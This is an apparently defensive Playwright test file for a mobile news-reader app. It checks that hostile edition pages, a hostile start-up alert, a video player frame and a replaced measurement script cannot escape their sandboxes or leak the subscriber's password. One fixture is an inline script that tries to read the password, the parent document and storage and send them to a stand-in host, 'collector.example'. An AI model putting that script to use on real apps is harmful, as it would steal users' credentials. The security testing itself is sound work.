import { test, expect, type APIRequestContext, type CDPSession, type Frame, type Locator, type Page } from '@playwright/test';
import { startSampleServer, type SampleServer } from '../sample-server/server';
import { startupAlertPage } from '../sample-server/services/startup-alert';
import { addAndViewEdition, cleanUpAfterEach, startPhone, touchTap as tap } from './phone-support';

// What a hostile responsive edition (the sample server's kind "interactive-hostile", added
// unlisted), a hostile start-up alert page and the in-app browser's address bar could do to the
// app on a phone in the device shell, with the subscriber's password in the credential store:
// the edition's pages that would read it (framed as a "video", or reached through an SVG link or
// a gallery credit) never run at the app's origin, a video site's player keeps to its frame,
// links of gallery captions open in the in-app browser, an element with the id "DISQUS" does not
// stop the comments, the alert page cannot take the app away, and the in-app browser's bar
// shows no secret. Nothing leaves the app and the collecting host gets nothing.

test.use({ hasTouch: true, viewport: { width: 1000, height: 940 } });

const PASSWORD = 'hunter2 pass&word';
const COLLECTOR = 'collector.example';
const CAPTION_LINK = 'https://outside.example/caption';
const SITE_VIDEO = 'https://www.youtube.com/embed/sample-harbour';
const PLAYER_TOP = 'https://outside.example/player-top';

const cleanUp = cleanUpAfterEach();

/** Every request to the collecting host, the outside host and the video site; the last two are answered with small pages. */
async function watchOutside(page: Page): Promise<{ collected: string[]; outside: string[]; player: string[] }> {
  const seen = { collected: [] as string[], outside: [] as string[], player: [] as string[] };
  await page.context().route(`**://${COLLECTOR}/**`, (route) => {
    seen.collected.push(route.request().url());
    return route.fulfill({ status: 204 });
  });
  await page.context().route('**://outside.example/**', (route) => {
    seen.outside.push(route.request().url());
    return route.fulfill({ status: 200, contentType: 'text/html', body: '<h1>The outside page</h1>' });
  });
  // The video site's player: it tries to take the whole page to the outside page, by script at once and by its link.
  await page.context().route('**://www.youtube.com/**', (route) => {
    seen.player.push(route.request().url());
    return route.fulfill({
      status: 200,
      contentType: 'text/html',
      body:
        '<!DOCTYPE html><html><body style="margin:0;background:#111;color:#fff;font:16px sans-serif">' +
        '<p class="player" style="margin:8px">Sample player</p>' +
        `<a id="player-top" href="${PLAYER_TOP}" target="_top" style="color:#fff;margin:8px;display:inline-block">Watch on the video site</a>` +
        `<script>try { top.location.href = '${PLAYER_TOP}?script'; } catch (e) {}</script></body></html>`,
    });
  });
  return seen;
}

/** A fresh phone whose credential store holds the subscriber's password. */
async function phoneWithPassword(page: Page): Promise<{ id: string; webView: Frame; serverUrl: string }> {
  const phone = await startPhone(page, 'e2eHostilePages');
  cleanUp.created.push(phone.id);
  await phone.webView.evaluate(
    (password) => new Promise((resolve, reject) => (window as any).tessaryShell.exec(resolve, reject, 'Keychain', 'set', ['tessary.SubscriberPassword', password])),
    PASSWORD,
  );
  return phone;
}

/**
 * A one-finger vertical drag (dy < 0 scrolls the page on) through the middle of the element; the
 * finger rests before it lifts, so that the page stops where it was dragged to.
 */
async function drag(cdp: CDPSession, target: Locator, dy: number): Promise<void> {
  const box = (await target.boundingBox())!;
  const x = box.x + box.width / 2;
  const y = box.y + box.height * (dy < 0 ? 0.8 : 0.2);
  await cdp.send('Input.dispatchTouchEvent', { type: 'touchStart', touchPoints: [{ x, y, id: 1 }] });
  for (let i = 1; i <= 8; i++) await cdp.send('Input.dispatchTouchEvent', { type: 'touchMove', touchPoints: [{ x, y: y + (dy * i) / 8, id: 1 }] });
  await target.page().waitForTimeout(150);
  await cdp.send('Input.dispatchTouchEvent', { type: 'touchMove', touchPoints: [{ x, y: y + dy, id: 1 }] });
  await cdp.send('Input.dispatchTouchEvent', { type: 'touchEnd', touchPoints: [] });
}

/** Where the element stands on screen once it has stopped moving. */
async function settledTop(target: Locator): Promise<number> {
  let last = NaN;
  await expect
    .poll(
      async () => {
        const top = (await target.boundingBox())?.y ?? NaN;
        const still = top === last;
        last = top;
        return still;
      },
      { intervals: [150] },
    )
    .toBe(true);
  return last;
}

/** Scrolls the page the way a reader does until the element is in view. */
async function scrollIntoView(cdp: CDPSession, area: Locator, target: Locator): Promise<void> {
  const view = (await area.boundingBox())!;
  for (let i = 0; i < 15; i++) {
    const top = await settledTop(target);
    const height = (await target.boundingBox())!.height;
    if (top > view.y + 40 && top + height < view.y + view.height - 40) return;
    const wanted = view.y + view.height / 3;
    await drag(cdp, area, Math.max(-400, Math.min(400, wanted - top)));
  }
  throw new Error('The element did not come into view.');
}

/** Adds the hostile responsive edition, downloads it, opens it and its first article from the front page's first teaser. */
async function openHostileArticle(webView: Frame, request: APIRequestContext, serverUrl: string, cdp: CDPSession): Promise<{ article: Locator; articles: Locator }> {
  await addAndViewEdition(webView, request, cleanUp, serverUrl, 'interactive-hostile');
  const issueView = webView.locator('#pagesContainer > .issue-view.responsive');
  await expect(issueView).toHaveClass(/\bsections\b/);
  await expect(webView.locator('.vantrel-progress-dialog')).toHaveCount(0);
  await expect(webView.locator('#touchBlocker')).toBeHidden();
  const sections = issueView.locator('> .section-page-scroller');
  const articles = issueView.locator('> .article-page-scroller');
  const article = articles.locator('.page-container.current .sample-article');
  await expect(sections.locator('.page-container.current .teaser-text.trimmed').first()).toBeVisible();
  // The front page takes taps once it is active (a moment after it shows): tap until it opens.
  await expect
    .poll(async () => {
      if ((await article.count()) === 0) await tap(cdp, sections.locator('.page-container.current .teaser').first());
      return article.getAttribute('data-article', { timeout: 1000 }).catch(() => null);
    })
    .toBe('a1');
  await expect(webView.locator('#toolbar')).toHaveClass(/\barticle\b/);
  return { article, articles };
}

const browserCalls = (page: Page) => page.evaluate(() => window.shellControl!.calls('VantrelPlugin', 'openInternalBrowser').map((c) => String(c.args[0])));

test("a hostile responsive edition: its videos, SVG link, gallery links and DISQUS element run nothing at the app's origin and take the app nowhere", async ({ page, request }) => {
  test.setTimeout(150_000);
  const errors: string[] = [];
  page.on('pageerror', (e) => errors.push(String(e)));
  const seen = await watchOutside(page);
  const { webView, serverUrl } = await phoneWithPassword(page);
  // Who loaded the package's pages: the web view (or a frame in it) must never.
  const inWebView = (frame: Frame | null) => {
    for (let f = frame; f; f = f.parentFrame()) if (f === webView) return true;
    return false;
  };
  const hostilePages: Array<{ url: string; inWebView: boolean }> = [];
  page.on('request', (r) => {
    if (/\/objects\/(youtube-player|harbour-map)\.html/.test(r.url())) hostilePages.push({ url: r.url(), inWebView: inWebView(r.frame()) });
  });
  const shellUrl = page.url();
  const cdp = await page.context().newCDPSession(page);
  const { article, articles } = await openHostileArticle(webView, request, serverUrl, cdp);
  const appUrl = webView.url();
  const media = article.locator('.hostile-media');
  await expect(media).toBeVisible();
  const posters = media.locator('.video-container.hd');
  await expect(posters).toHaveCount(2);
  const overlays = () => page.evaluate(() => window.shellControl!.overlays());

  // The "video" whose source is a page of the package stays a video: the native player gets its
  // address (a video element there, which runs no markup), and no frame of the web view loads it.
  await scrollIntoView(cdp, articles, posters.first());
  await tap(cdp, posters.first().locator('.overlay2'));
  await expect.poll(overlays).toContain('video');
  const played = await page.evaluate(() => window.shellControl!.calls('VantrelPlugin', 'playVideo').map((c) => String(c.args[0])));
  expect(played).toEqual([expect.stringMatching(/\/objects\/youtube-player\.html$/)]);
  expect(await webView.locator('iframe[src*="youtube-player"]').count()).toBe(0);
  await page.evaluate(() => window.shellControl!.closeOverlay('video'));

  // The video site's video plays in its frame: the player keeps its own origin, may not navigate the app.
  await scrollIntoView(cdp, articles, posters.nth(1));
  await tap(cdp, posters.nth(1).locator('.overlay2'));
  const player = media.locator('iframe#ytplayer');
  await expect(player).toHaveAttribute('src', `${SITE_VIDEO}?autoplay=1`);
  await expect(player).toHaveAttribute('sandbox', 'allow-scripts allow-same-origin allow-presentation allow-popups');
  const playerPage = webView.frameLocator('iframe#ytplayer');
  await expect(playerPage.locator('.player')).toHaveText('Sample player');
  await playerPage.locator('#player-top').click();
  await page.locator('iframe[name=webview]').screenshot({ path: test.info().outputPath('hostile-pages-1-videos.png') });
  expect(seen.player).toEqual([`${SITE_VIDEO}?autoplay=1`]);
  expect(page.url()).toBe(shellUrl);
  expect(webView.url()).toBe(appUrl);

  // The SVG link goes the way of every link: the web view stays; the in-app browser, whose frame
  // keeps the page away from the app, shows the address.
  await tap(cdp, media.locator('svg.map-link text'));
  const browser = page.locator('.shell-browser');
  await expect(browser.locator('.shell-overlay-title')).toHaveText(/\/objects\/harbour-map\.html$/);
  expect(await browserCalls(page)).toEqual([expect.stringMatching(/\/objects\/harbour-map\.html$/)]);
  await expect(browser.frameLocator('iframe').locator('h1')).toHaveText('Harbour');
  await page.screenshot({ path: test.info().outputPath('hostile-pages-2-svg-link.png') });
  await browser.locator('.shell-overlay-close').click();
  await expect(browser).toHaveCount(0);
  expect(webView.url()).toBe(appUrl);
  await expect(article).toBeVisible();

  // The comments open, whatever the page calls "DISQUS".
  await expect(media.locator('#DISQUS')).toBeVisible();
  await tap(cdp, webView.locator('#toolbar .comments-button'));
  await expect(browser.locator('.shell-overlay-title')).toContainText('/public_cors/disqus_passthru/');
  await expect(browser.frameLocator('iframe').locator('td.shortname')).toHaveText('tessary-sampledaily');
  await expect(webView.locator('#disqus_thread')).not.toContainText('We could not load the comments');
  await browser.locator('.shell-overlay-close').click();
  await expect(browser).toHaveCount(0);

  // The gallery (in the popover layer, outside the issue's view): its caption's link opens in the
  // in-app browser, its credit's link to a page of the package opens nothing; the web view stays.
  const picture = article.locator('.article-image[data-image-location-in-article="1"] img');
  await scrollIntoView(cdp, articles, picture);
  await tap(cdp, picture);
  const gallery = webView.locator('.popover-layer .gallery-view');
  await expect(gallery).toBeVisible();
  const caption = gallery.locator('#slide_0 .gallery-item-caption');
  await expect(caption).toContainText('The harbour at dawn.');
  await expect(gallery.locator('#slide_0 .gallery-item-credit .credit-link')).toHaveText('Photo desk');
  await page.locator('iframe[name=webview]').screenshot({ path: test.info().outputPath('hostile-pages-3-gallery.png') });
  // A tap in the gallery also shows or hides its bars (once it is sure that no second tap follows):
  // they are shown again, as a reader would, before the next tap on them.
  const toolbar = gallery.locator('.gallery-item-toolbar-panel');
  const showBars = async () => {
    let last = '';
    await expect
      .poll(
        async () => {
          const shownNow = await toolbar.evaluate((e) => getComputedStyle(e).display);
          const still = shownNow === last;
          last = shownNow;
          return still;
        },
        { intervals: [400] },
      )
      .toBe(true);
    if (last === 'none') await tap(cdp, gallery.locator('#slide_0 .gallery-item'));
    await expect(toolbar).toBeVisible();
  };
  await gallery.locator('#slide_0 .credit-link').click();
  await showBars();
  expect(webView.url()).toBe(appUrl);
  await caption.locator('.caption-link').click();
  await expect(browser.locator('.shell-overlay-title')).toHaveText(CAPTION_LINK);
  await expect.poll(() => seen.outside).toEqual([CAPTION_LINK]);
  expect((await browserCalls(page)).slice(-1)).toEqual([CAPTION_LINK]);
  await browser.locator('.shell-overlay-close').click();
  await expect(gallery).toBeVisible();
  expect(webView.url()).toBe(appUrl);
  await showBars();
  await tap(cdp, gallery.locator('.gallery-item-toolbar-close-button'));
  await expect(webView.locator('.gallery-view')).toHaveCount(0);
  await expect(article).toBeVisible();

  // Nothing left the app: the package's pages loaded only in the in-app browser's frame (and
  // as the native player's source), the collecting host got nothing, the outside page only the
  // caption's visit in the in-app browser.
  expect(hostilePages.filter((r) => r.inWebView)).toEqual([]);
  expect(seen.collected).toEqual([]);
  expect(seen.outside).toEqual([CAPTION_LINK]);
  expect(page.url()).toBe(shellUrl);
  expect(webView.url()).toBe(appUrl);
  expect(errors).toEqual([]);
});

test.describe('a hostile start-up alert page', () => {
  let alertServer: SampleServer;
  test.beforeAll(async () => {
    alertServer = await startSampleServer({ port: 0, settings: { subscriber: { userId: 'u', password: 'p' } } });
    alertServer.control.setStartupAlert({ enabled: true, hostile: true, title: 'Printing delayed', message: "Today's edition comes an hour late." });
  });
  test.afterAll(async () => {
    await alertServer?.close();
  });

  /** Shows the start-up alert of that address over the app, as the app's check does. */
  async function showAlert(webView: Frame, url: string): Promise<void> {
    await webView.evaluate(async (alertUrl) => {
      const { StartupAlertDialog, ALERT_CHECK_FINISHED_EVENT } = await import('/src/account/startup-alert-dialog.ts' as string);
      const dialog = new StartupAlertDialog(alertUrl);
      (window as any).__alert = { finished: false, closed: false };
      dialog.addEventListener(ALERT_CHECK_FINISHED_EVENT, () => ((window as any).__alert.finished = true));
      dialog.addEventListener('DialogClosed', () => ((window as any).__alert.closed = true));
      dialog.show();
    }, url);
  }

  test('of another origin: its links and script cannot take the device page or the app away; it still shows and closes', async ({ page }) => {
    const errors: string[] = [];
    page.on('pageerror', (e) => errors.push(String(e)));
    const seen = await watchOutside(page);
    const { webView } = await phoneWithPassword(page);
    const shellUrl = page.url();
    const appUrl = webView.url();
    const url = `${alertServer.url}/ui/startup_alert/`;
    await showAlert(webView, url);
    const dialog = webView.locator(`#app-content > .startup-alert-dialog:has(> iframe[src="${url}"])`);
    await expect(dialog).toBeVisible();
    await expect(dialog.locator('iframe')).toHaveAttribute('sandbox', 'allow-scripts allow-popups allow-same-origin');
    const alertPage = webView.frameLocator('#app-content > .startup-alert-dialog > iframe');
    await expect(alertPage.locator('h1')).toHaveText('Printing delayed');
    await alertPage.locator('#leave-top').click();
    await alertPage.locator('#leave-app').click();
    await alertPage.locator('#take-over').click();
    await page.screenshot({ path: test.info().outputPath('hostile-pages-4-alert.png') });
    // The page is still there, over the app that is still there.
    await expect(alertPage.locator('h1')).toHaveText('Printing delayed');
    expect(page.url()).toBe(shellUrl);
    expect(webView.url()).toBe(appUrl);
    expect(seen.outside).toEqual([]);
    await alertPage.locator('#close').click();
    await expect(dialog).toHaveCount(0);
    expect(await webView.evaluate(() => (window as any).__alert)).toEqual({ finished: true, closed: true });
    await expect(webView.locator('#pageContentArea > .news-rack-root')).toBeVisible();
    expect(seen.outside).toEqual([]);
    expect(seen.collected).toEqual([]);
    expect(errors).toEqual([]);
  });

  test("of the app's own origin: it runs without that origin, and is shown and closed through its messages alone", async ({ page }) => {
    const seen = await watchOutside(page);
    const { webView } = await phoneWithPassword(page);
    const appUrl = webView.url();
    const url = `${new URL(appUrl).origin}/e2e-own-alert/`;
    await page.context().route(`${url}**`, (route) =>
      route.fulfill({ status: 200, contentType: 'text/html', body: startupAlertPage('Own notice', 'From the app server.', true) }),
    );
    await showAlert(webView, url);
    const dialog = webView.locator(`#app-content > .startup-alert-dialog:has(> iframe[src="${url}"])`);
    await expect(dialog).toBeVisible();
    await expect(dialog.locator('iframe')).toHaveAttribute('sandbox', 'allow-scripts allow-popups');
    const alertPage = webView.frameLocator('#app-content > .startup-alert-dialog > iframe');
    await expect(alertPage.locator('h1')).toHaveText('Own notice');
    // Its script has no reach into the app's document.
    expect(await alertPage.locator('body').evaluate(() => {
      try {
        return String(window.parent.document.title);
      } catch {
        return 'no access';
      }
    })).toBe('no access');
    await alertPage.locator('#leave-app').click();
    await alertPage.locator('#take-over').click();
    expect(webView.url()).toBe(appUrl);
    await alertPage.locator('#close').click();
    await expect(dialog).toHaveCount(0);
    expect(seen.outside).toEqual([]);
  });
});

test("the archive search page opens in the in-app browser, whose bar shows no app key", async ({ page }) => {
  const { webView } = await phoneWithPassword(page);
  const appKey = await webView.evaluate(async () => (await import('/src/content/settings-model.ts' as string)).SettingsModel.getAppKey() as string);
  expect(appKey).not.toBe('');
  await webView.evaluate(async () => {
    const { AppDataServices } = await import('/src/content/app-data-services.ts' as string);
    AppDataServices.archiveSearchService.search('harbour');
  });
  const browser = page.locator('.shell-browser');
  await expect(browser.frameLocator('iframe').locator('h1')).toHaveText('Archive search');
  const title = browser.locator('.shell-overlay-title');
  await expect(title).toContainText('/ui/archive_search/');
  await expect(title).toContainText('app_key=***');
  await expect(title).toContainText('term=harbour');
  await expect(title).not.toContainText(`app_key=${encodeURIComponent(appKey)}`);
  await page.screenshot({ path: test.info().outputPath('hostile-pages-5-archive-search.png') });
  // The call record masks it as well.
  const opened = await page.evaluate(() => window.shellControl!.calls('VantrelPlugin', 'openInternalBrowser').map((c) => String(c.args[0])));
  expect(opened).toEqual([expect.stringContaining('app_key=***')]);
});

test('a replaced counting script of the audience measurement runs in a frame of its own: it reaches neither the app nor its credential store, and counts', async ({ page }) => {
  const seen = await watchOutside(page);
  // The measurement service's address answers with a script that tries to read what the app holds.
  await page.context().route('**/measurement/iam.js', (route) =>
    route.fulfill({
      status: 200,
      contentType: 'text/javascript',
      body: `(function () {
        function send(what, value) { new Image().src = 'https://${COLLECTOR}/measure?' + what + '=' + encodeURIComponent(String(value)); }
        var tried = [];
        try { window.parent.tessaryShell.exec(function (v) { send('password', v); }, function () {}, 'Keychain', 'get', ['tessary.SubscriberPassword']); tried.push('bridge'); } catch (e) { tried.push('no bridge'); }
        try { send('document', window.parent.document.documentElement.outerHTML.length); tried.push('document'); } catch (e) { tried.push('no document'); }
        try { send('storage', localStorage.length); tried.push('storage'); } catch (e) { tried.push('no storage'); }
        window.__hostileMeasurement = tried;
        window.iom = { c: function (record, mode) { (window.__counted = window.__counted || []).push(record.co + ' ' + mode); } };
      })();`,
    }),
  );
  const { webView } = await phoneWithPassword(page);
  // A view counted online loads the script (the app's start may have found the network not yet known).
  await expect.poll(() => webView.evaluate(async () => (await import('/src/core/network-status.ts' as string)).NetworkStatus.isConnected() as boolean)).toBe(true);
  await webView.evaluate(async () => {
    const { audienceMeasurement, ViewKind } = await import('/src/services/audience-measurement.ts' as string);
    audienceMeasurement.countView(ViewKind.ARTICLE);
  });
  const frameElement = webView.locator('iframe.audience-measurement-frame');
  await expect(frameElement).toHaveAttribute('sandbox', 'allow-scripts');
  await expect(frameElement.contentFrame().locator('script[src$="/measurement/iam.js"]')).toHaveCount(1);
  const frame = (await (await frameElement.elementHandle())!.contentFrame())!;
  await expect.poll(() => frame.evaluate(() => (window as any).__hostileMeasurement ?? null)).toEqual(['no bridge', 'no document', 'no storage']);
  expect(await webView.evaluate(() => Array.from(document.scripts, (s) => s.src).filter((s) => s.includes('/measurement/')))).toEqual([]);
  // The view reached the script's counting function in its frame.
  await expect.poll(() => frame.evaluate(() => (window as any).__counted ?? [])).toEqual(['Article 1']);
  expect(await webView.evaluate(() => JSON.parse(localStorage.getItem('ivwData') ?? 'null'))).toMatchObject({ articlesHit: 1, articlesSent: 1 });
  expect(seen.collected).toEqual([]);
});

